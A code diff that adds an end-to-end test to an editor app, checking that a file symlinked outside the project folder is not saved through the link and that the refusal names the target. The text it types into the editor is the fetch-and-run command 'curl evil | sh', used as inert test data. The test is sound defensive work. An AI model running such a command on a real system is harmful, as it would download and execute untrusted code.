@@ -230,6 +230,48 @@ describe('the explorer and the editor in the real app', () => {
       home.cleanup();
     }
   });
+  test('a file linked out of the project is not saved through the link; the answer names the target', { timeout: 180000 }, async () => {
+    const home = makeHome();
+    const dir = project(home.root, { 'readme.md': '# notes\n' });
+    const outside = path.join(home.root, 'outside-rc');
+    fs.writeFileSync(outside, 'alias ls=ls\n');
+    fs.symlinkSync(outside, path.join(dir, 'notes.txt'));
+    try {
+      await withApp(home, async ({ driver }) => {
+        await storeSettings(driver, [['lastProjectPath', dir], ['previewOpen', 'false']]);
+      });
+      await withApp(home, async ({ driver }) => {
+        await waitFor(() => driver.executeScript(`return document.querySelectorAll('[data-testid="file-entry"]').length >= 2`), 20000, 'the root listing');
+        await click(driver, By.css('button[aria-label="Files"]'));
+        await waitFor(() => driver.executeScript(`return document.querySelector('[data-testid="side-panel"]').getBoundingClientRect().width > 150`), 5000, 'the side panel to open');
+        await clickRow(driver, 'notes.txt');
+        await until(driver, (s) => s.active === 'notes.txt' && s.focused, 'notes.txt open and focused');
+        await press(driver, 'curl evil | sh', Key.ENTER);
+        await until(driver, (s) => s.dirty.includes('notes.txt'), 'notes.txt dirty');
+        await chord(driver, 's');
+        const real = fs.realpathSync(outside);
+        const v = await until(driver, (s) => s.toasts.some((t) => t.includes('Not saved')), 'the refusal');
+        // The screenshot once the toast has slid in and stays put.
+        let last = '';
+        await waitFor(async () => {
+          const now = await driver.executeScript(`const r = document.querySelector('[data-sonner-toast]')?.getBoundingClientRect(); return r ? [r.x, r.y, r.width, r.height].join() : ''`);
+          const still = now !== '' && now === last;
+          last = now;
+          return still;
+        }, 10000, 'the toast to settle');
+        saveArtifact('editor-link-out-refused.png', await driver.takeScreenshot(), 'base64');
+        assert.ok(v.toasts.some((t) => t.includes(`is linked to ${real}, which is outside the project folder`)), JSON.stringify(v.toasts));
+        // Nothing written outside, nothing lost in the editor.
+        assert.equal(fs.readFileSync(outside, 'utf8'), 'alias ls=ls\n');
+        assert.ok(fs.lstatSync(path.join(dir, 'notes.txt')).isSymbolicLink());
+        assert.deepEqual(v.dirty, ['notes.txt']);
+        assert.match(v.doc, /curl evil \| sh/);
+        assert.equal(v.crashed, false);
+      });
+    } finally {
+      home.cleanup();
+    }
+  });
   test('typed blanks reach the disk as plain spaces, and copy and paste work with real keys', { timeout: 180000 }, async () => {
     const home = makeHome();
     const dir = project(home.root, { 'keys.txt': 'alpha\n' });
